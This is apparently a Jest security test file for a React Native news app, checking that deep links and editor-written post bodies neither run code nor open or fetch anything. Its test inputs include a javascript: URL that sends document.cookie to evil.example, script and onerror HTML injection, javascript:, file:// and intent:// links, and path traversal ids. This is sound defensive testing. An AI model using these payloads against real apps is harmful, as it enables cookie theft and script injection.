import { act, fireEvent, renderRouter, screen } from 'expo-router/testing-library';
import * as Linking from 'expo-linking';
import { Image, Linking as NativeLinking } from 'react-native';

import SavedScreen from '@/app/(tabs)/saved';
import NewsDetails from '@/app/news/[id]';
import SearchPage from '@/app/news/search';
import WebScreen from '@/app/web/WebScreen';
import { kv, StoreKeys } from '@/lib/store/kv';

import { watchConsole, type Level } from './support/console';
import { startFakeServer } from './support/fakeServer';
import { post } from './support/fixtures';
import { appRoutes } from './support/router';
import { settle, until } from './support/wait';

/*
 * Addresses opened from outside the app (a link, a notification, another app)
 * and post bodies written by anyone with editor access: nothing in them runs,
 * reaches another resource or breaks a screen.
 */

const server = startFakeServer();
const watch = watchConsole();

const routes = appRoutes({
  'news/[id]': NewsDetails,
  'news/search': SearchPage,
  'web/WebScreen': WebScreen,
  '(tabs)/saved': SavedScreen,
});

const sent = () => server.requests.map((r) => `${r.method} ${r.url}`);

/** Opens the address as the phone would hand it to the app, and waits until the screen is idle. */
async function open(url: string) {
  renderRouter(routes, { initialUrl: url });
  // The HTML renderer warns of props that change within 60 ms of the clock's start,
  // and the fake clock starts at 0.
  act(() => jest.advanceTimersByTime(100));
  await until(() => expect(screen.queryAllByLabelText('Loading').length).toBe(0));
  await settle();
}

describe('route parameters from outside', () => {
  const longId = 'x'.repeat(5000);

  test.each<[string, string, string[], [Level, string][]]>([
    [
      'an id that tries to climb out of its path',
      '/news/..%2Fme%2F1',
      ['GET /api/newsbyid/..%2Fme%2F1'],
      [['error', 'Error fetching news:']],
    ],
    [
      'an id of 5000 characters',
      `/news/${longId}`,
      [`GET /api/newsbyid/${longId}`],
      [['error', 'Error fetching news:']],
    ],
  ])(
    'news details with %s: one request, its id kept in one segment',
    async (_n, url, requests, problems) => {
      await open(url);
      expect(sent()).toEqual(requests);
      // The fake server knows no such post: the empty layout and an inert heart.
      expect(screen.getByRole('button', { name: 'Save news' })).toBeDisabled();
      expect(watch.problems()).toEqual(problems);
    }
  );

  test('a saved id that tries to climb out of its path stays one segment too', async () => {
    await kv.set(StoreKeys.bookmark, JSON.stringify(['../me/1']));
    await open('/saved');
    expect(sent()).toEqual(['GET /api/newsbyid/..%2Fme%2F1']);
  });

  test('a search category that is no number is sent as null', async () => {
    server.on('POST /api/news/category/', { json: { news_posts: [] } });
    await open('/news/search?subcategory_id=abc');
    expect(server.requestsTo('POST /api/news/category/').map((r) => r.json)).toEqual([
      { category_id: null },
    ]);
    expect(screen.getByText('No news found')).toBeTruthy();
  });

  test.each([
    '/web/WebScreen?url=javascript:alert(1)',
    `/web/WebScreen?url=${encodeURIComponent('javascript:fetch("//evil.example/"+document.cookie)')}`,
    `/web/WebScreen?url=${encodeURIComponent('file:///data/data/app.norvalo.student/shared_prefs/user.xml')}`,
    `/web/WebScreen?url=${encodeURIComponent('intent://scan/#Intent;scheme=zxing;package=com.evil;end')}`,
  ])('%s opens no web view', async (url) => {
    await open(url);
    expect(screen.getByText('Unable to open this page.')).toBeTruthy();
    expect(screen.queryByTestId('web-view')).toBeNull();
    expect(sent()).toEqual([]);
  });
});

describe('a post body written to attack the reader', () => {
  const HOSTILE =
    '<p>Exam dates are out.</p>' +
    '<script>globalThis.__hostile = "script"</script>' +
    '<img src="/missing.png" onerror="globalThis.__hostile = \'onerror\'">' +
    '<p><a href="javascript:globalThis.__hostile = \'link\'">Claim your prize</a></p>' +
    '<p><a href="intent://scan/#Intent;scheme=zxing;end">Open the app</a></p>' +
    '<p><a href="file:///data/data/app.norvalo.student/files/user">Your file</a></p>' +
    '<img src="https://cdn.example/huge.png" width="100000" height="80000">';

  // The phone's link openers are the boundary: what reaches them leaves the app.
  let openURL: jest.SpyInstance;
  let nativeOpenURL: jest.SpyInstance;
  beforeEach(() => {
    (globalThis as { __hostile?: string }).__hostile = undefined;
    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    nativeOpenURL = jest.spyOn(NativeLinking, 'openURL').mockResolvedValue(true);
    // jest-expo's image loader stub predates the promise-based native getSize.
    jest.spyOn(Image, 'getSize').mockImplementation((_uri, success) => {
      success?.(100000, 80000);
      return Promise.resolve({ width: 100000, height: 80000 });
    });
  });

  test('runs nothing, opens nothing, fetches nothing and fits the screen', async () => {
    server.on('GET /api/newsbyid/7', { json: post(7, 'post 7', { post_des: HOSTILE }) });
    await open('/news/7');
    expect(await screen.findByText('Exam dates are out.')).toBeTruthy();
    // The rest of the body follows the opening paragraph once that has painted.
    expect(await screen.findByText('Your file')).toBeTruthy();

    for (const text of ['Claim your prize', 'Open the app', 'Your file']) {
      fireEvent.press(screen.getByText(text));
    }
    await settle();

    expect((globalThis as { __hostile?: string }).__hostile).toBeUndefined();
    expect(screen.queryByText(/__hostile/)).toBeNull();
    expect(openURL).not.toHaveBeenCalled();
    expect(nativeOpenURL).not.toHaveBeenCalled();
    expect(sent()).toEqual(['GET /api/newsbyid/7']);
    const { width } = require('react-native').Dimensions.get('window');
    const pictures = await screen.findAllByTestId('image-success');
    for (const picture of pictures) {
      const style = Object.assign({}, ...[picture.props.style].flat(3).filter(Boolean));
      expect(style.width).toBeLessThanOrEqual(width);
    }
    expect(watch.problems()).toEqual([]);
  });
});
